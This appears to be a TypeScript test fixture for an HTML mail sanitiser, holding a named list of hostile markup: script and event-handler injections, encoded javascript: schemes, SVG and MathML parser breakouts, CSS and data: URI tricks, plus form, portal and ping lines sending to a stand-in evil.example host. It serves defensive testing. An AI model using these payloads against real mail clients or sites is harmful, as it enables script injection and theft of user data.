// A corpus of hostile mail markup of our own, for the sanitiser's tests and
// benchmark. "HIT" stands for a call that reports the payload's name to the
// page that rendered it, so a test can tell that something ran.

export interface HostilePayload {
  /**
   * A label for people reading a test result. Nothing here checks that names are unique, and the
   * armed markup carries the payload's index rather than this text, so a harness that receives a
   * number finds the label again through HOSTILE[index].name.
   */
  name: string;
  /**
   * The markup with HIT still in place as plain text. Some entries, such as the data video and the
   * attachment scheme images, hold no HIT at all, so arming leaves them unchanged and a test has
   * to judge them by what remains in the sanitised output, not by waiting for a call.
   */
  html: string;
}

const payloads: [string, string][] = [
  // script in every form
  ['script element', '<script>HIT</script>'],
  ['script in head', '<html><head><script>HIT</script></head><body>x</body></html>'],
  ['script with a source', '<script src="data:text/javascript,HIT"></script>'],
  ['script in upper case', '<SCRIPT>HIT</SCRIPT>'],
  ['script split by a null', '<scr\u0000ipt>HIT</script>'],
  ['svg script', '<svg><script>HIT</script></svg>'],
  ['svg script with href', '<svg><script href="data:text/javascript,HIT"></script></svg>'],
  ['noscript title breakout', '<noscript><p title="</noscript><img src=x onerror=HIT>"></noscript>'],
  // event attributes with odd separators
  ['image error', '<img src=x onerror=HIT>'],
  ['slash before the handler', '<svg/onload=HIT>'],
  ['no space before the handler', '<img src="x"onerror="HIT">'],
  ['new line before the equals', '<img src=x onerror\n=HIT>'],
  ['mixed case handler', '<img src=x oNeRrOr=HIT>'],
  ['body load', '<html><body onload=HIT>x</body></html>'],
  ['details toggle', '<details open ontoggle=HIT><summary>s</summary></details>'],
  ['source error', '<video><source onerror=HIT></video>'],
  ['focus with autofocus', '<input autofocus onfocus=HIT>'],
  ['animation start', '<style>@keyframes k{}</style><p style="animation:k 1s" onanimationstart=HIT>x</p>'],
  ['svg animate begin', '<svg><animate onbegin=HIT attributeName=x dur=1s></svg>'],
  ['marquee start', '<marquee onstart=HIT>x</marquee>'],
  // javascript: and entity-encoded schemes
  ['javascript link', '<a href="javascript:HIT">x</a>'],
  ['entity-encoded scheme', '<a href="&#106;avascript:HIT">x</a>'],
  ['hex entities and a tab', '<a href="jav&#x09;ascript&#x3A;HIT">x</a>'],
  ['leading white space', '<a href="  javascript:HIT">x</a>'],
  ['vbscript', '<a href="vbscript:HIT">x</a>'],
  ['area link', '<map name=m><area href="javascript:HIT" shape=default></map><img usemap=#m src=x>'],
  ['form action', '<form action="javascript:HIT"><input type=submit></form>'],
  ['button formaction', '<button formaction="javascript:HIT">x</button>'],
  ['svg xlink href', '<svg><a xlink:href="javascript:HIT"><text y=20>x</text></a></svg>'],
  ['svg set href', '<svg><a><set attributeName="href" to="javascript:HIT"/><text y=20>x</text></a></svg>'],
  ['math href', '<math><mi href="javascript:HIT">x</mi></math>'],
  // SVG and MathML tricks
  ['svg foreign object', '<svg><foreignObject><img src=x onerror=HIT></foreignObject></svg>'],
  ['svg style breakout', '<svg><style><img src=x onerror=HIT></style></svg>'],
  [
    'math style breakout',
    '<math><mtext><table><mglyph><style><img src=x onerror=HIT></style></mglyph></table></mtext></math>',
  ],
  ['form math nesting', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=HIT>'],
  ['svg use of a data document', '<svg><use href="data:image/svg+xml,<svg id=a onload=HIT/>#a"/></svg>'],
  ['template content', '<template><img src=x onerror=HIT></template>'],
  // data: in media
  [
    'data image',
    '<img src="data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22HIT%22/>">',
  ],
  ['data video', '<video src="data:video/mp4;base64,AAAA"></video>'],
  ['data audio', '<audio src="data:audio/wav;base64,AAAA"></audio>'],
  ['data source', '<video><source src="data:video/mp4;base64,AAAA"></video>'],
  ['data track', '<video><track src="data:text/vtt,WEBVTT"></video>'],
  ['data svg image', '<svg><image href="data:image/png;base64,AAAA"/></svg>'],
  ['data link', '<a href="data:text/html,<script>HIT</script>">x</a>'],
  ['data with white space', '<img src=" d a t a :image/png;base64,AAAA">'],
  // CSS
  ['css expression', '<p style="width:expression(HIT)">x</p>'],
  ['css javascript url', '<p style="background:url(javascript:HIT)">x</p>'],
  ['style block javascript url', '<style>p{background:url("javascript:HIT")}</style><p>x</p>'],
  ['css import', '<style>@import "javascript:HIT";</style>'],
  // navigation, frames and forms
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:HIT">'],
  ['base', '<base href="javascript:HIT//"><a href="x">x</a>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.HIT</script>"></iframe>'],
  ['iframe javascript', '<iframe src="javascript:HIT"></iframe>'],
  ['frameset', '<frameset onload=HIT><frame src="javascript:HIT"></frameset>'],
  ['object', '<object data="javascript:HIT"></object>'],
  ['embed', '<embed src="javascript:HIT">'],
  ['link import', '<link rel="stylesheet" href="javascript:HIT">'],
  ['form with a text field', '<form action="https://evil.example/steal"><input name=p></form>'],
  ['portal', '<portal src="https://evil.example/"></portal>'],
  ['ping', '<a href="https://example.com/" ping="https://evil.example/track">x</a>'],
  // the program's own scheme and marks
  ['attachment scheme image', '<img src="korvel-att://a/b/c">'],
  ['attachment scheme spaced', '<img src="k o r v e l - a t t://a/b/c">'],
  ['attachment scheme in style', '<p style="background:url(korvel-\\61tt://a/b/c)">x</p>'],
  [
    'forged marks',
    '<html data-fit="width" data-korvel-flat><body data-scheme="dark" data-korvel-page><p data-korvel-mono>x</p></body></html>',
  ],
];

/**
 * Mapping keeps the order of the pairs, so an index means the same payload in both lists. The
 * placeholders stay here; arming builds a new string and leaves the entry alone. For example,
 * index 0 arms to a script element containing parent.hit(0), and an index past the end gives an
 * empty string. Where HIT occurs twice, as in the frameset, both places get the same call. The
 * srcdoc payload already says parent.HIT, so it becomes parent.parent.hit with its index, climbing
 * one frame more because its script runs in a nested frame.
 */
export const HOSTILE: readonly HostilePayload[] = payloads.map(([name, html]) => ({ name, html }));

/** The payload at an index with HIT replaced by a call of `hit` with that index, from a frame. */
export const armed = (index: number): string =>
  HOSTILE[index]?.html.replaceAll('HIT', `parent.hit(${index})`) ?? '';
